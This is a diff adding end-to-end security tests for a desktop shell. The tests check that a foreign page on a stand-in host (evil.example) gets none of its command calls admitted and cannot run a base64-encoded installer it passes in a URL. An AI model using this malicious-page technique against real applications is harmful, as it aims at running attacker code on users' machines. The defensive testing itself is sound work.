@@ -19,6 +19,7 @@ import sys
 import tempfile
 import time
 import unittest
+import urllib.parse
 import urllib.request
 
 SHELL = None
@@ -323,6 +324,108 @@ class WindowsAndUpdates(E2E):
         self.assertEqual(shell.proc.wait(10), 0)
         self.assertGreater(time.monotonic() - began, 0.3)
         wait_for(lambda: os.path.exists(marker), 5, "the installer's run")
+
+
+PANEL_HTML = os.path.join(SITE, "app", "bookmarks", "index.html")
+
+
+class ForeignPage(E2E):
+    """A foreign site in the main window calls the shell's commands throughout a
+    navigation that leads to the panel: none of its calls is admitted, and the
+    installer it hands over never runs, while the panel's own calls are."""
+
+    def setUp(self):
+        super().setUp()
+        import base64
+        self.tmp = tempfile.mkdtemp(prefix="attack-")
+        self.marker = os.path.join(self.tmp, "installer-ran")
+        program = "#!/bin/sh\necho ran > %s\nexit 0\n" % self.marker
+        self.attack_url = "https://evil.example/attack/?size=%d&installer=%s" % (
+            len(program), urllib.parse.quote(base64.b64encode(program.encode()).decode()))
+        with open(PANEL_HTML) as f:
+            self.panel_html = f.read()
+
+    def panel_reply(self, delay=0.0):
+        return {"delay_head": delay, "content_type": "text/html", "body": self.panel_html}
+
+    def attack_figures(self):
+        figures = [r["data"] for r in reports("attack")]
+        self.assertTrue(figures, "the foreign page never reported")
+        return max(f["sent"] for f in figures), max(f["refused"] for f in figures)
+
+    def assert_nothing_admitted(self, shell):
+        sent, refused = self.attack_figures()
+        self.assertGreater(sent, 100)
+        self.assertGreater(refused, 100)
+        self.assertEqual(reports("admitted"), [])
+        self.assertFalse(os.path.exists(self.marker), "the foreign installer ran")
+        self.assertIsNone(shell.proc.poll(), "the shell ended")
+        self.assertNotIn("[tovak-update]", shell.stderr())
+
+    def panel_answered(self, shell, after):
+        """The panel's own call, made once its document is there, was admitted.
+        Waits for it, or for the shell's end, which a foreign installer brings."""
+        def answers():
+            return [a for a in reports("answer") if a["href"].startswith(after)]
+        wait_for(lambda: answers() or shell.proc.poll() is not None, 30, "the panel's call after the navigation")
+        time.sleep(0.5)
+        self.assert_nothing_admitted(shell)
+        self.assertEqual(answers()[0]["data"], {"step": "tovak_signin_state", "ok": True,
+                                                "value": {"signed_in": False}})
+
+    def test_a_redirect_to_the_panel_admits_nothing_of_the_foreign_page(self):
+        slow = "https://web.tovak.ir/app/bookmarks/slow/"
+        script({
+            "/e2e/plan": [{"json": [{"eval": "location.href = %s" % json.dumps(self.attack_url + "&go=1500")}]},
+                          {"json": [{"invoke": "tovak_signin_state"}]}],
+            "/attack/redirect": {"status": 302, "headers": {"Location": slow}},
+            "/app/bookmarks/slow/": self.panel_reply(delay=0.6),
+        })
+        shell = self.start(env={"TMPDIR": self.tmp})
+        self.panel_answered(shell, slow)
+        hrefs = [r["href"] for r in reports("loaded")]
+        self.assertEqual(hrefs, [PANEL_URL, slow])
+
+    def test_the_watchers_navigation_admits_nothing_of_the_foreign_page(self):
+        script({
+            "/e2e/plan": [{"json": [{"eval": "location.href = %s" % json.dumps(self.attack_url)}]},
+                          {"json": [{"invoke": "tovak_signin_state"}]}],
+            "/app/bookmarks": [self.panel_reply(), self.panel_reply(delay=0.6)],
+        })
+        shell = self.start(env={"TMPDIR": self.tmp})
+        wait_for(lambda: [r for r in reports("attack") if r["data"]["refused"] > 100], 30,
+                 "the foreign page's refused calls")
+        signout = run_mode("--tovak-signout")
+        self.assertEqual(signout.returncode, 0, signout.stderr)
+        shell.wait_log("[tovak-signin] signed out elsewhere", 10)
+        self.panel_answered(shell, "https://web.tovak.ir/app/bookmarks")
+        self.assertEqual([r["href"] for r in reports("loaded")], [PANEL_URL, PANEL_URL])
+
+    def test_the_panel_is_admitted_through_its_own_reload_and_redirect(self):
+        # The panel calls every 3 ms while it sends itself through a redirect
+        # on its own host, and then reloads: every call of the old document
+        # and of the new one is admitted.
+        churn = """(async () => {
+          const shell = window.__TOVAK_SHELL__;
+          setInterval(() => shell.invoke("tovak_signin_state", {}).catch(
+              e => window.__e2eReport("refused", {error: String(e)})), 3);
+          await new Promise(r => setTimeout(r, 400));
+          location.href = %s;
+          return "navigating";
+        })()"""
+        hop = "https://web.tovak.ir/app/bookmarks/hop"
+        slow = "https://web.tovak.ir/app/bookmarks/slow/"
+        script({
+            "/e2e/plan": [{"json": [{"eval": churn % json.dumps(hop)}]},
+                          {"json": [{"eval": churn % "location.href"}]},
+                          {"json": [{"invoke": "tovak_signin_state"}]}],
+            "/app/bookmarks/hop": {"status": 302, "headers": {"Location": slow}},
+            "/app/bookmarks/slow/": self.panel_reply(delay=0.6),
+        })
+        self.start()
+        self.loaded(3)
+        wait_for(lambda: [a for a in reports("answer") if a["href"] == slow], 30, "the reloaded panel's call")
+        self.assertEqual(reports("refused"), [])
 
 
 class SharedSignin(E2E):
